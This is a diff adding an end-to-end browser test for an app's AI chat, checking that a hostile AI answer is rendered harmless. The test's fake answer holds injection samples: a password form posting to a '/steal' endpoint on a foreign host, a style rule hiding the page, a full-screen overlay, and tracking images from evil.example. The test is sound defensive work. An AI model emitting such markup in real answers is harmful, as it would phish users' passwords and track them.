@@ -143,6 +143,48 @@ describe('AI chat', () => {
     await context.close();
   });
 
+  it('an answer holding a form, a style element, a fixed overlay and images shows none of them working', async () => {
+    const { context, page } = await phone();
+    const foreign = backend.url.replace('127.0.0.1', 'localhost');
+    const remoteLoads: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().startsWith(foreign) || r.url().includes('evil.example')) remoteLoads.push(r.url());
+    });
+    await context.route('https://evil.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }));
+    await openChatFromLiuren(page);
+    const view = chat(page);
+    next = {
+      pieces: [
+        delta({ content: '## 结论\n\n<form action="' + foreign + '/steal"><input name="pw" placeholder="输入密码"><button type="submit">提交</button></form>\n\n' }),
+        delta({ content: '<style>body{display:none!important}.kv-ai-md{color:red}</style>\n\n<div class="kv-modal-overlay" style="position:fixed;inset:0;z-index:99999;background:#000">覆盖全屏</div>\n\n' }),
+        delta({ content: '![远程](' + foreign + '/track.png) ![外站](https://evil.example/t.png) ![本站](/assets/images/new_logo.png)\n\n[外部链接](https://evil.example/page)' }),
+        DONE,
+      ],
+    };
+    await view.getByTestId('ai-input').fill('看看结论');
+    await view.getByTestId('ai-send').click();
+    const answer = view.getByTestId('ai-msg-assistant').nth(1);
+    await answer.getByText('外部链接').waitFor();
+    const md = answer.locator('.kv-ai-md');
+    await expect(md.locator('form, input, button, style, iframe, [style], [class]').count()).resolves.toBe(0);
+    await expect(md.getByText('覆盖全屏').evaluate((el) => getComputedStyle(el).position)).resolves.toBe('static');
+    await expect(md.evaluate((el) => getComputedStyle(el).color)).resolves.not.toBe('rgb(255, 0, 0)');
+    await expect(page.evaluate(() => getComputedStyle(document.body).display)).resolves.toBe('block');
+    await expect(md.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).resolves.toEqual(['/assets/images/new_logo.png']);
+    await screenshot(page, 'ai-chat-hostile-answer');
+    // a link opens outside the app, the app stays where it was
+    const popup = context.waitForEvent('page');
+    await md.getByText('外部链接').click();
+    const opened = await popup;
+    await opened.waitForLoadState();
+    expect(opened.url()).toBe('https://evil.example/page');
+    await opened.close();
+    await expect(page.evaluate(() => window.__kvShell!.currentRoute())).resolves.toBe('/liuren-result');
+    await expect(view.getByText('看看结论').count()).resolves.toBe(1);
+    expect(remoteLoads.filter((u) => !u.includes('evil.example/page'))).toEqual([]);
+    await context.close();
+  });
+
   it('the Bazi chart\'s AI menu opens the AI chat with the chart, and copies the chart text', async () => {
     serveBaziChart(backend);
     const { context, page } = await phone();
